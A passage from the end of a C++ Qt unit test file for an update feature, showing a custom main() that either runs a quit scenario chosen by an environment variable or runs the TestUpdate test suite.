    // can hold only one. QTEST_MAIN leaves no room for this choice, so main() is written out.
    const QByteArray scenario = qgetenv("ZORVA_UPDATE_SCENARIO");
    if (!scenario.isEmpty())
        return runQuitScenario(argc, argv, scenario);
    QApplication app(argc, argv);
    TestUpdate test;
    return QTest::qExec(&test, argc, argv);
}
#include "test_update.moc"
